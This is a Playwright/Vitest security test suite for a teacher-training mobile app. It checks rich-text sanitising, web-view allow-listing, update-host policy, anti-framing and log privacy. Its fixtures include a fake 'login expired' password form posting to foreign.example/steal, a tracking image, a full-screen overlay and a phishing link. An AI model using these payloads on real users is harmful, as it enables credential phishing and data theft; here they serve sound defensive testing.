import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import type { Browser, BrowserContext, Page } from 'playwright-core'
import { ROUTES } from '../app/src/pages/routes'
import { TEACHERS, TRAINEES } from '../server/src/db/demo-people'
import { launchBrowser, loginAs, openPhone, pageOf, snap, tokenOf, UPDATE_HOST } from './harness'

/**
 * The `.example` ending is reserved and belongs to no real site; where a page from here is needed,
 * the test serves it itself.
 */
const FOREIGN = 'https://foreign.example'

/** What the page reports about itself: policy violations and uncaught errors. */
declare global {
  interface Window {
    __violations?: string[]
  }
}

/** A phone whose every console line (with its data, as JSON) and every policy violation is kept. */
async function openWatchedPhone(browser: Browser, lines: string[]): Promise<{ context: BrowserContext; page: Page; errors: string[] }> {
  const { context, page } = await openPhone(browser)
  const errors: string[] = []
  // Runs in each new document before the page's own scripts, so early violations are caught too.
  // The list starts empty at every load and must be read before the next `goto`.
  await context.addInitScript(() => {
    window.__violations = []
    document.addEventListener('securitypolicyviolation', (e) => window.__violations!.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  page.on('console', (message) => {
    // The text of a message shortens objects, so the arguments are fetched as JSON as well. That
    // is asynchronous and not awaited: a line joins the list a little after it was logged. An
    // argument that can no longer be read falls back to its string form.
    void Promise.all(message.args().map((arg) => arg.jsonValue().catch(() => String(arg)))).then((args) =>
      lines.push(`${message.text()} ${JSON.stringify(args)}`),
    )
  })
  page.on('pageerror', (error) => errors.push(error.message))
  return { context, page, errors }
}

const violations = (page: Page) => page.evaluate(() => window.__violations ?? [])

/** "YYYY-MM-DD HH:mm" of a moment, in the institution's time zone. */
function serverTime(ms: number): string {
  // Shifts the moment by eight hours and then reads it as UTC, so the time zone of the machine
  // plays no part: 0 gives "1970-01-01 08:00".
  return new Date(ms + 8 * 3600 * 1000).toISOString().slice(0, 16).replace('T', ' ')
}

/**
 * Sends a POST when there is a body and a GET otherwise. The HTTP status is not looked at; callers
 * judge the reply by its content.
 */
async function api(apiUrl: string, path: string, token: string, body?: unknown) {
  const res = await fetch(`${apiUrl}/api${path}`, {
    method: body === undefined ? 'GET' : 'POST',
    headers: { 'Content-Type': 'application/json', Authorization: `Bearer ${token}` },
    body: body === undefined ? undefined : JSON.stringify(body),
  })
  // eslint-disable-next-line @typescript-eslint/no-explicit-any
  return (await res.json()) as any
}

/** A requirement that tries to put a login form, a picture set and a full-screen cover into the page. */
const HOSTILE_REQUIREMENT = [
  '<p>请提交本周的教学反思。</p>',
  `<form action="${FOREIGN}/steal" method="post"><p>登录已过期，请重新输入密码</p>`,
  '<input name="pwd" type="password" placeholder="请输入密码"><button type="submit">重新登录</button></form>',
  `<img alt="示意图" srcset="${FOREIGN}/track.png 2x">`,
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff;color:#c00">覆盖层</div>',
].join('')

/** A requirement whose link would take the app itself to a foreign page, and whose sizes would push the rest out of view. */
const LEADING_OUT_REQUIREMENT = [
  '<p style="font-size: 90px; line-height: 3000px">请看这里</p>',
  `<p><a href="${FOREIGN}/phish.html" target="_top">点此查看课程表</a></p>`,
  '<p><a href="#/pages/assignment-detail/assignment-detail?id=1&title=%E4%BC%AA%E9%80%A0" target="_self">另一份作业</a></p>',
  '<p>请在周五前提交本周的听课记录。</p>',
].join('')

const dialogOf = (page: Page, title: string) => page.getByRole('alertdialog', { name: title })

describe('a page cannot be turned against its user', () => {
  let browser: Browser
  const lines: string[] = []
  const appUrl = inject('appUrl')
  const apiUrl = inject('apiUrl')
  let taskId = 0

  beforeAll(async () => {
    browser = await launchBrowser()
    // A class teacher publishes an assignment whose requirement holds a form, to xy01's class.
    const teacher = await tokenOf(apiUrl, 'bzr01')
    const trainee = await tokenOf(apiUrl, 'xy01')
    const created = await api(apiUrl, '/bzr/zy/save', teacher, { id: 0, mc: '安全检查作业', yq: HOSTILE_REQUIREMENT, fl: 0 })
    // Asked of the trainee's own account, so the assignment goes to the class this trainee is
    // really in.
    const classId = (await api(apiUrl, '/xy/first', trainee)).data.data.bjId as number
    const now = Date.now()
    // The two times lie one hour back and seven days ahead, so the present falls between them
    // whenever the test runs.
    const published = await api(apiUrl, '/bzr/zy/fb', teacher, {
      zyId: created.data.data.id, fbsj: serverTime(now - 3600_000), jssj: serverTime(now + 7 * 86400_000), fl: 0, pxId: 7, bjIds: [classId],
    })
    // Stops here when publishing was refused, rather than in a later test that misses the task.
    expect(published).toMatchObject({ success: true })
    const tasks = (await api(apiUrl, '/xy/zy/list', trainee, { id: classId })).data.data as { id: number; mc: string }[]
    // Looked up by title in the trainee's own list, which also shows that the assignment arrived.
    taskId = tasks.find((t) => t.mc === '安全检查作业')!.id
  })
  afterAll(async () => {
    await browser?.close()
  })

  it('a crafted web-view link to a foreign origin is refused with a message; the agreement opens sandboxed', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, 'xy01')
    const viewer = pageOf(page, '/pages/web-view/index')
    // Going to an address that differs only after the `#` does not reload the page. The blank page
    // in between forces a full start of the app, here and in the tests below.
    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/web-view/index?url=${encodeURIComponent(`${FOREIGN}/login.html`)}&title=${encodeURIComponent('隐私协议')}`)
    await expect.poll(() => viewer.getByRole('alert').textContent()).toBe('无法打开该网页：地址不在允许范围内')
    expect(await viewer.locator('iframe').count()).toBe(0)
    await snap(page, 'security-web-view-refused')

    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/web-view/index?url=${encodeURIComponent(`${apiUrl}/pages/privacy.html`)}&title=${encodeURIComponent('隐私协议')}`)
    const frame = viewer.locator('iframe')
    await frame.waitFor({ state: 'visible' })
    // Scripts may run, but without `allow-same-origin` the framed page gets an origin of its own
    // and cannot reach the app's storage or document.
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts')
    // A frame that is not ready yet counts as empty text, so the poll tries again instead of
    // failing.
    await expect.poll(() => page.frameLocator('iframe').locator('body').textContent({ timeout: 2000 }).catch(() => '')).toContain('隐私')
    expect(await violations(page)).toEqual([])
    await snap(page, 'security-web-view-privacy')
    await context.close()
  })

  it('an assignment whose requirement holds a form shows no form, whatever the link says', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, 'xy01')
    // A second form, carried by the link itself. Its ids tell it apart from the one stored with
    // the assignment.
    const crafted = `<form id="crafted"><input id="crafted-pwd" type="password"></form>`
    await page.goto('about:blank')
    await page.goto(`${appUrl}#/pages/assignment-detail/assignment-detail?id=${taskId}&title=${encodeURIComponent('安全检查作业')}&requirement=${encodeURIComponent(crafted)}`)
    const detail = pageOf(page, '/pages/assignment-detail/assignment-detail')
    await expect.poll(() => detail.getByText('请提交本周的教学反思。').isVisible()).toBe(true)
    // Counted only once the requirement's text is visible; before that, zero would prove nothing.
    expect(await detail.locator('form, input, button[type="submit"], [srcset], #crafted').count()).toBe(0)
    // The cover's text may stay, but its `position:fixed` must be gone, so it lies in the normal
    // flow and hides nothing.
    expect(await detail.getByText('覆盖层').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await violations(page)).toEqual([])
    await snap(page, 'security-assignment-no-form')
    await context.close()
  })

  it('rich text with a link to the top window and huge sizes keeps the app on its page and the content in view', async () => {
    const teacher = await tokenOf(apiUrl, 'bzr01')
    const trainee = await tokenOf(apiUrl, 'xy01')
    const created = await api(apiUrl, '/bzr/zy/save', teacher, { id: 0, mc: '听课记录作业', yq: LEADING_OUT_REQUIREMENT, fl: 0 })
    const classId = (await api(apiUrl, '/xy/first', trainee)).data.data.bjId as number
    const now = Date.now()
    await api(apiUrl, '/bzr/zy/fb', teacher, { zyId: created.data.data.id, fbsj: serverTime(now - 3600_000), jssj: serverTime(now + 7 * 86400_000), fl: 0, pxId: 7, bjIds: [classId] })
    const tasks = (await api(apiUrl, '/xy/zy/list', trainee, { id: classId })).data.data as { id: number; mc: string }[]
    const task = tasks.find((t) => t.mc === '听课记录作业')!.id

    const { context, page } = await openWatchedPhone(browser, lines)
    const foreign: string[] = []
    await context.route(`${FOREIGN}/**`, (route) => {
      foreign.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<h1>外站</h1>' })
    })
    await loginAs(page, appUrl, 'xy01')
    await page.goto('about:blank')
    // The link names another title: the page shows the assignment's own.
    await page.goto(`${appUrl}#/pages/assignment-detail/assignment-detail?id=${task}&title=${encodeURIComponent('作业已取消，请前往外部网站')}`)
    const detail = pageOf(page, '/pages/assignment-detail/assignment-detail')
    const last = detail.getByText('请在周五前提交本周的听课记录。')
    await last.waitFor({ state: 'visible' })
    expect(await detail.locator('.card__title').textContent()).toBe('听课记录作业')
    const big = detail.getByText('请看这里')
    expect(await big.evaluate((el) => [getComputedStyle(el).fontSize, getComputedStyle(el).lineHeight])).toEqual(['32px', '48px'])
    // The whole requirement stands on the first screen of a phone.
    const box = await last.boundingBox()
    expect(box && box.y + box.height).toBeLessThan(844)
    expect(await detail.locator('.rich a[href], .rich [target]').count()).toBe(0)
    await snap(page, 'security-rich-text-390')
    await page.setViewportSize({ width: 360, height: 780 })
    await page.waitForTimeout(300)
    await snap(page, 'security-rich-text-360')

    // Tapped, the in-app link does nothing; the foreign one goes to the web page viewer, which refuses it.
    await detail.getByText('另一份作业').click()
    await page.waitForTimeout(300)
    expect(await page.evaluate(() => decodeURI(location.hash))).toContain(`assignment-detail?id=${task}`)
    await detail.getByText('点此查看课程表').click()
    const viewer = pageOf(page, '/pages/web-view/index')
    await expect.poll(() => viewer.getByRole('alert').textContent()).toBe('无法打开该网页：地址不在允许范围内')
    expect(page.url().startsWith(appUrl)).toBe(true)
    expect(foreign).toEqual([])
    expect(await violations(page)).toEqual([])
    await snap(page, 'security-rich-text-link-refused')
    await context.close()
  })

  it.each([
    { name: 'a host the build names', appurl: `${UPDATE_HOST}/releases/veltrin-1.0.9.apk`, fetched: 1 },
    { name: 'a host outside the policy', appurl: 'https://mirror.elsewhere.example/veltrin-1.0.9.apk', fetched: 0 },
  ])('the update package on $name: downloaded, or refused with the real reason', async ({ appurl, fetched }) => {
    const { context, page } = await openWatchedPhone(browser, lines)
    const packages: string[] = []
    for (const host of [UPDATE_HOST, 'https://mirror.elsewhere.example']) {
      await context.route(`${host}/**`, (route) => {
        packages.push(route.request().url())
        return route.fulfill({ status: 200, contentType: 'application/vnd.android.package-archive', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'PK-veltrin' })
      })
    }
    // The training server names the package's address; everything else of its reply is its own.
    await context.route(`${apiUrl}/api/app/version`, async (route) => {
      if (route.request().method() !== 'POST') return route.continue()
      const response = await route.fetch()
      const body = (await response.json()) as { data: { data: { appurl: string } } }
      body.data.data.appurl = appurl
      return route.fulfill({ response, json: body })
    })
    await loginAs(page, appUrl, 'xy02')
    await page.locator('.tab-bar__item', { hasText: '我的' }).click()
    await pageOf(page, '/pages/my/my').getByRole('button', { name: '检查更新' }).click()
    await dialogOf(page, '发现新版本').waitFor({ state: 'visible' })
    await page.getByRole('button', { name: '立即更新' }).click()
    if (fetched) {
      await page.locator('.kit-toast').filter({ hasText: '下载完成' }).waitFor({ state: 'visible', timeout: 15000 })
      await dialogOf(page, '安装失败').waitFor({ state: 'visible', timeout: 15000 })
    } else {
      await dialogOf(page, '无法下载更新').waitFor({ state: 'visible' })
      expect(await dialogOf(page, '无法下载更新').textContent()).toContain('更新包的地址不在本应用允许的下载地址范围内：https://mirror.elsewhere.example')
      expect(await page.getByText('可能是网络问题').count()).toBe(0)
    }
    expect(packages).toHaveLength(fetched)
    expect(await violations(page)).toEqual([])
    await page.waitForTimeout(400)
    await snap(page, `security-update-${fetched ? 'downloaded' : 'refused'}-390`)
    if (!fetched) {
      await page.setViewportSize({ width: 360, height: 780 })
      await page.waitForTimeout(300)
      await snap(page, 'security-update-refused-360')
    }
    await context.close()
  })

  it.each(['xy01', 'bzr01'])('the policy is present and every page works under it, signed in as %s', async (account) => {
    const { context, page, errors } = await openWatchedPhone(browser, lines)
    await loginAs(page, appUrl, account)
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain(`connect-src 'self' ${apiUrl}`)
    expect(policy).toContain(`frame-src ${apiUrl}`)
    // The carousel's pictures come from the training server: allowed, and drawn.
    await expect.poll(() => page.locator('.home__slide-img').first().evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)

    for (const { route } of ROUTES.filter((r) => r.route !== '/pages/login/login')) {
      // The detail page gets the task from setup; the other routes open without a query.
      const query = route === '/pages/assignment-detail/assignment-detail' ? `?id=${taskId}` : ''
      await page.goto('about:blank')
      await page.goto(`${appUrl}#${route}${query}`)
      await pageOf(page, route).waitFor({ state: 'visible', timeout: 10000 })
      // Passes at once where nothing is loading. A loader that stays is no failure here, since
      // this test is about the policy.
      await page.locator('.kit-loading').waitFor({ state: 'hidden' }).catch(() => undefined)
      await page.waitForTimeout(300)
      // The route stands on both sides so that a failure names the page. Read on each pass,
      // because the next load empties the list.
      expect({ route, violations: await violations(page) }).toEqual({ route, violations: [] })
    }
    expect(errors).toEqual([])
    await context.close()
  })

  it('nothing of the app, nor its agreement pages, can be framed by a foreign origin', async () => {
    const { context, page } = await openWatchedPhone(browser, lines)
    for (const target of [appUrl, `${appUrl}#/pages/login/login`, `${apiUrl}/pages/privacy.html`]) {
      // The foreign page is answered from here, without a network, and frames the current target.
      await page.route(`${FOREIGN}/`, (route) =>
        route.fulfill({ contentType: 'text/html', body: `<!doctype html><meta charset="utf-8"><h1>外站</h1><iframe id="victim" src="${target}" width="360" height="600"></iframe>` }),
      )
      await page.goto(`${FOREIGN}/`)
      await page.waitForTimeout(800)
      const child = page.frames().find((f) => f !== page.mainFrame())
      // A refused frame is left as the browser's error page: nothing of the app is in it.
      const shown = await child?.evaluate(() => document.body?.innerText ?? '').catch(() => '')
      expect({ target, url: child?.url() }).not.toEqual({ target, url: target })
      expect(shown ?? '').not.toMatch(/登录|隐私|Marnholt/)
      // The next pass serves another target from the same address, so this answer is taken away
      // first.
      await page.unroute(`${FOREIGN}/`)
    }
    await snap(page, 'security-not-framed')
    await context.close()
  })

  it('no console line of the whole journey holds a phone number of the demo data', async () => {
    // The journey did log replies: the roster and the sign-ins of both roles.
    expect(lines.some((line) => line.includes('请求响应'))).toBe(true)
    const phones = [...TEACHERS, ...TRAINEES].map((u) => u.sjh)
    // With an empty list of numbers the search below would find nothing and pass.
    expect(phones.length).toBeGreaterThan(5)
    // The lines include the logged data as JSON, so a number deep inside a reply is found too.
    const leaks = lines.filter((line) => phones.some((phone) => line.includes(phone)))
    expect(leaks).toEqual([])
  })
})
